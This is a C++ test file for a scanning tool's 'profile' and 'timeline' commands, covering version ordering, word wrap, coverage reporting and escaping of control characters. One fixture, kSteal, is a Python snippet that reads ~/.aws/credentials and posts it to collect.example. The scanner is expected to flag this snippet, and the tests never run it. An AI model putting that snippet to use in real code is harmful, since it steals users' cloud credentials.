// `ravo profile` and `ravo timeline` through the built executable on folders
// made here, and the pieces they print with: the version order, the word
// wrap and the combination section.
#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <random>
#include <string>
#include <vector>

#include "cmd/harness.h"
#include "cmd/profilecmd.h"

namespace ravo::cmdtest {
namespace {

namespace fs = std::filesystem;

bool has(const std::string& text, const std::string& part) { return text.find(part) != std::string::npos; }

// Counts matches that do not overlap, since the search resumes after the whole match. The part
// must not be empty: find would return the same position again and the loop would not end.
size_t count(const std::string& text, const std::string& part) {
  size_t n = 0;
  for (size_t at = text.find(part); at != std::string::npos; at = text.find(part, at + part.size())) ++n;
  return n;
}

// The C++ standard fixes the mt19937 sequence, so one seed gives the same bytes on every run and a
// failure can be repeated.
std::string randomBytes(size_t n, unsigned seed) {
  std::mt19937 rng(seed);
  std::string s(n, '\0');
  for (auto& c : s) c = static_cast<char>(rng() & 0xff);
  return s;
}

// A script that pairs reading a credential file with a network post. The tests write it to disk as
// input for profile and do not run it.
const std::string kSteal =
    "import os\nimport requests\nkey = open(os.path.expanduser('~/.aws/credentials')).read()\n"
    "requests.post('https://collect.example/k', data=key)\n";

// Digit runs compare by value, so "1.9" comes before "1.10" because 9 is less than 10. Leading
// zeros make no difference here: "file007" and "file7" are not less than each other in either
// direction.
TEST(NaturalLess, VersionOrder) {
  struct Row {
    std::string a, b;
    bool less;
  } rows[] = {{"1.9", "1.10", true},     {"1.10", "1.9", false}, {"app2", "app10", true}, {"x", "x1", true},
              {"a", "ab", true},         {"ab", "a", false},     {"file007", "file7", false},
              {"file7", "file007", false}, {".cache", "app-1.2.tar", true}, {"v2.0", "v2.0.1", true},
              {"", "a", true},           {"a", "", false},       {"b1", "a2", false}};
  for (const auto& r : rows) EXPECT_EQ(cmd::naturalLess(r.a, r.b), r.less) << r.a << " < " << r.b;
  // naturalLess calls this pair equal, so the byte comparison decides: '0' sorts before '1' and
  // "app01" goes first.
  EXPECT_FALSE(cmd::versionOrder("app1", "app01"));
  EXPECT_TRUE(cmd::versionOrder("app01", "app1"));  // equal as versions: by bytes
}

// std::sort has undefined behaviour when its comparison is not a strict weak ordering. The test
// checks the laws on 70 random names, taking all 343,000 triples.
TEST(NaturalLess, IsAStrictWeakOrderingOverVersionLikeNames) {
  std::mt19937 rng(7);
  // Three of the eleven characters are zeros, so leading zeros and equal-valued numbers turn up
  // often. Those are the cases where an ordering most easily contradicts itself.
  const std::string alphabet = "0001289.-ab";
  std::vector<std::string> names;
  for (int i = 0; i < 70; ++i) {
    std::string s;
    // Lengths run from 0 to 6, so the empty name can take part too.
    const int len = static_cast<int>(rng() % 7);
    for (int k = 0; k < len; ++k) s += alphabet[rng() % alphabet.size()];
    names.push_back(s);
  }
  // Two names are equivalent when neither is less. This relation has to be transitive as well,
  // which transitivity of naturalLess alone does not guarantee.
  auto equiv = [](const std::string& a, const std::string& b) { return !cmd::naturalLess(a, b) && !cmd::naturalLess(b, a); };
  for (const auto& a : names) {
    EXPECT_FALSE(cmd::naturalLess(a, a)) << a;
    for (const auto& b : names) {
      EXPECT_FALSE(cmd::naturalLess(a, b) && cmd::naturalLess(b, a)) << a << " " << b;
      for (const auto& c : names) {
        EXPECT_FALSE(cmd::naturalLess(a, b) && cmd::naturalLess(b, c) && !cmd::naturalLess(a, c))
            << a << " " << b << " " << c;
        EXPECT_FALSE(equiv(a, b) && equiv(b, c) && !equiv(a, c)) << a << " " << b << " " << c;
      }
    }
  }
  // The sort order breaks ties by bytes: a strict total order.
  std::vector<std::string> sorted = names;
  std::sort(sorted.begin(), sorted.end(), [](const std::string& a, const std::string& b) { return cmd::versionOrder(a, b); });
  // The random names may repeat, so the check is that no name sorts before its predecessor.
  // Demanding a strict increase would fail on duplicates.
  for (size_t i = 1; i < sorted.size(); ++i) EXPECT_FALSE(cmd::versionOrder(sorted[i], sorted[i - 1]));
}

TEST(WrapAt, NoLineLongerThanTheWidthUnlessOneWordIs) {
  const std::string text =
      "It runs during an install or a build. It can also pull bytes from somewhere else while it runs. "
      "Both together are uncommon, and supercalifragilisticexpialidocious-and-much-longer-than-the-width words stand alone.";
  ASSERT_GT(text.size(), 150u);
  // The width covers the text without the indent: the loop strips the six spaces before it
  // measures, so a continuation line may take 74 columns in all.
  const std::string wrapped = cmd::wrapAt(text, 68, "      ");
  size_t start = 0;
  bool first = true;
  // Using <= lets the loop see an empty last line. If the result ended in a line break, that empty
  // line would fail the indent check below.
  while (start <= wrapped.size()) {
    size_t end = wrapped.find('\n', start);
    if (end == std::string::npos) end = wrapped.size();
    std::string line = wrapped.substr(start, end - start);
    if (!first) {
      ASSERT_EQ(line.rfind("      ", 0), 0u) << line;
      line = line.substr(6);
    }
    EXPECT_TRUE(line.size() <= 68 || line.find(' ') == std::string::npos) << line;
    first = false;
    start = end + 1;
  }
  EXPECT_EQ(cmd::wrapAt("", 68, "  "), "");
  EXPECT_EQ(cmd::wrapAt(" \t\n", 68, "  "), "");
  // Runs of blanks and tabs shrink to one space. "a b" fills the width of 3 exactly, so "c" moves
  // to the next line behind the indent.
  EXPECT_EQ(cmd::wrapAt("a  b\tc", 3, "> "), "a b\n> c");
}

// Files are written by a path relative to the temporary folder, while the commands need the full
// path that p builds.
class Profile : public ::testing::Test {
 protected:
  std::string p(const std::string& rel) const { return tmp_.path() + "/" + rel; }
  TempDir tmp_;
};

TEST_F(Profile, ListsAndLimits) {
  // 25 compiled files (one under a 50-byte path), 7 opaque ones, two that
  // show one shape.
  const std::string elf = readFile("/usr/bin/env");
  ASSERT_FALSE(elf.empty());
  const std::string longPath = "a" + std::string(44, 'd') + "/tool";  // 50 bytes, listed first
  ASSERT_EQ(longPath.size(), 50u);
  tmp_.write("art/" + longPath, elf, 0755);
  for (int i = 1; i < 25; ++i) tmp_.write("art/bin/t" + std::to_string(i), elf, 0755);
  // The MZ start alone does not make these count as compiled files: the expected totals are 25
  // compiled and 7 opaque. Size and seed differ per file, so no two have the same content.
  for (int i = 0; i < 7; ++i) tmp_.write("art/blob" + std::to_string(i), "MZ" + randomBytes(1000 + 10 * static_cast<size_t>(i), i));
  tmp_.write("art/steal.py", kSteal);
  // The extra comment line gives this file other bytes than steal.py while it shows the same
  // combination. Both are expected under a single heading.
  tmp_.write("art/steal2.py", kSteal + "# two\n");

  cmdtest::Run r = ravo({"profile", "--coverage", p("art")});
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_TRUE(has(r.out, p("art") + " holds 34 files\n\n")) << r.out;
  EXPECT_TRUE(has(r.out, "25 compiled files, and what they call the system to do:\n")) << r.out;
  // 25 compiled files with 20 listed leave 5 for this line. The opaque list further down stops
  // after 5 of its 7 names.
  EXPECT_TRUE(has(r.out, "  and 5 more\n")) << r.out;
  // A long path loses its start and keeps its end, where the file name is. Of 50 bytes the last 43
  // stay, and the three dots make it 46.
  EXPECT_TRUE(has(r.out, "\n  ..." + longPath.substr(7) + " exec")) << r.out;
  EXPECT_TRUE(has(r.out, "7 files are opaque bytes with no readable content\n")) << r.out;
  EXPECT_EQ(count(r.out, "\n  blob"), 5u) << r.out;
  EXPECT_TRUE(has(r.out, "SETUP REVIEW  2 files of 34 hold a combination worth review.\n")) << r.out;
  EXPECT_EQ(count(r.out, "    reads credentials and reaches out\n"), 1u) << r.out;
  EXPECT_TRUE(has(r.out, "      steal.py\n") && has(r.out, "      steal2.py\n")) << r.out;
  EXPECT_TRUE(has(r.out, "This is a starting picture, not a clean bill of health.\n")) << r.out;
  EXPECT_TRUE(has(r.out, "coverage: what was read, and what could not be\n")) << r.out;
  EXPECT_TRUE(has(r.out, "  files read             34 files\n")) << r.out;
  EXPECT_TRUE(has(r.out, "  not readable           7 files\n")) << r.out;
  // Opaque files are counted as not readable, yet not as cut short, so this total stays zero.
  EXPECT_TRUE(has(r.out, "  not read in full       0 files\n")) << r.out;

  // No shapes: only the quiet line in that place.
  fs::remove(p("art/steal.py"));
  fs::remove(p("art/steal2.py"));
  // The file with the long path lies outside art/bin, which leaves t1 to t24. A compiled file that
  // can exec is not a combination by itself.
  cmdtest::Run quiet = ravo({"profile", "--artifact", p("art/bin")});
  EXPECT_EQ(quiet.code, 0) << quiet.err;
  EXPECT_TRUE(has(quiet.out, p("art/bin") + " holds 24 files\n\n  no file here holds a combination worth a second look\n\n"))
      << quiet.out;

  cmdtest::Run none = ravo({"profile"});
  EXPECT_EQ(none.code, 2);
  EXPECT_EQ(none.err, "ravo: profile needs a path, e.g. ravo profile ./dist\n");

  // A name holding ESC reaches the terminal escaped.
  tmp_.write("esc/evil\x1b[2Jname", kSteal);
  cmdtest::Run esc = ravo({"profile", p("esc")});
  EXPECT_EQ(esc.code, 0) << esc.err;
  EXPECT_FALSE(has(esc.out, "\x1b")) << esc.out;
  EXPECT_TRUE(has(esc.out, "evil\\x1b[2Jname")) << esc.out;
}

// A member that would not open (an encrypted 7z member) is said once, by its
// own note, and one file is counted as one.
TEST_F(Profile, AMemberNotReadIsSaidOnce) {
  if (std::system("command -v 7zz >/dev/null") != 0) GTEST_SKIP() << "7zz is missing";
  tmp_.write("src/prog", "#!/bin/sh\necho hi\n", 0755);
  // Changing into the folder first stores the member as plain "prog". The password encrypts the
  // content but leaves the names readable, so the member can still be listed.
  ASSERT_EQ(std::system(("cd " + p("src") + " && 7zz a -bd -t7z -psecret ../enc.7z prog >/dev/null").c_str()), 0);
  cmdtest::Run r = ravo({"profile", "--coverage", p("enc.7z")});
  EXPECT_EQ(r.code, 0) << r.err;
  EXPECT_TRUE(has(r.out, "\n1 file was not read in full:\n  enc.7z :: prog ")) << r.out;
  EXPECT_EQ(count(r.out, "could not be opened"), 1u) << r.out;
  EXPECT_TRUE(has(r.out, "  not read in full       1 file\n")) << r.out;
}

TEST_F(Profile, TimelineOrderAndFirstAppearances) {
  for (const std::string& v : std::vector<std::string>{"v1", "v2", "v3"}) {
    tmp_.write(v + "/README.md", "# app\n");
    // run.py is the same in v1 and v2 and starts a process from v3 on, which gives the two
    // versions without exec in the expected line.
    tmp_.write(v + "/run.py", v == "v3" ? "import subprocess\nsubprocess.run(['ls'])\n" : "print('hi')\n");
  }
  tmp_.write("v1/old.py", "import subprocess\nsubprocess.run(['ls'])\n");
  tmp_.write("v2/old.py", "import subprocess\nsubprocess.run(['ls'])\n");
  cmdtest::Run r = ravo({"timeline", p("v1"), p("v2"), p("v3")});
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_TRUE(has(r.out, "walked 3 versions, v1 to v3\n\n  v1\n  v2\n  v3\n\n")) << r.out;
  EXPECT_TRUE(has(r.out, "run.py\n    gained exec in v3, after 2 versions without it\n")) << r.out;
  EXPECT_FALSE(has(r.out, "old.py")) << r.out;  // present in the oldest version

  cmdtest::Run one = ravo({"timeline", p("v1")});
  EXPECT_EQ(one.code, 2);
  EXPECT_EQ(one.err, "ravo: timeline needs two or more versions, oldest first, or --dir\n");

  // --dir: folders and archives in version order, other files left out.
  for (const std::string& v : std::vector<std::string>{"app-1.10", "app-1.9", ".cache"}) tmp_.write("rel/" + v + "/a.txt", v + "\n");
  tmp_.write("rel/notes.txt", "notes\n");
  tmp_.write("rel/app-1.2.tar", "");
  // tar replaces the empty file with a real archive of v1, so the folder holds a version that is
  // an archive next to those that are folders.
  ASSERT_EQ(std::system(("tar -C " + p("v1") + " -cf " + p("rel/app-1.2.tar") + " .").c_str()), 0);
  cmdtest::Run dir = ravo({"timeline", "--dir", p("rel")});
  EXPECT_EQ(dir.code, 0) << dir.out << dir.err;
  // The order is by version, not by creation or bytes: 1.2, 1.9, 1.10. The leading dot puts .cache
  // first, and notes.txt is not counted.
  EXPECT_TRUE(has(dir.out, "walked 4 versions, .cache to app-1.10\n\n  .cache\n  app-1.2.tar\n  app-1.9\n  app-1.10\n\n"))
      << dir.out;

  tmp_.write("single/app-1.0/a.txt", "a\n");
  tmp_.write("single/readme.md", "a\n");
  // The readme does not count as a version, so one folder is left and the command stops with the
  // usage code 2.
  cmdtest::Run few = ravo({"timeline", "--dir", p("single")});
  EXPECT_EQ(few.code, 2);
  EXPECT_EQ(few.err, "ravo: " + p("single") + " holds fewer than two versions\n");
}

}  // namespace
}  // namespace ravo::cmdtest
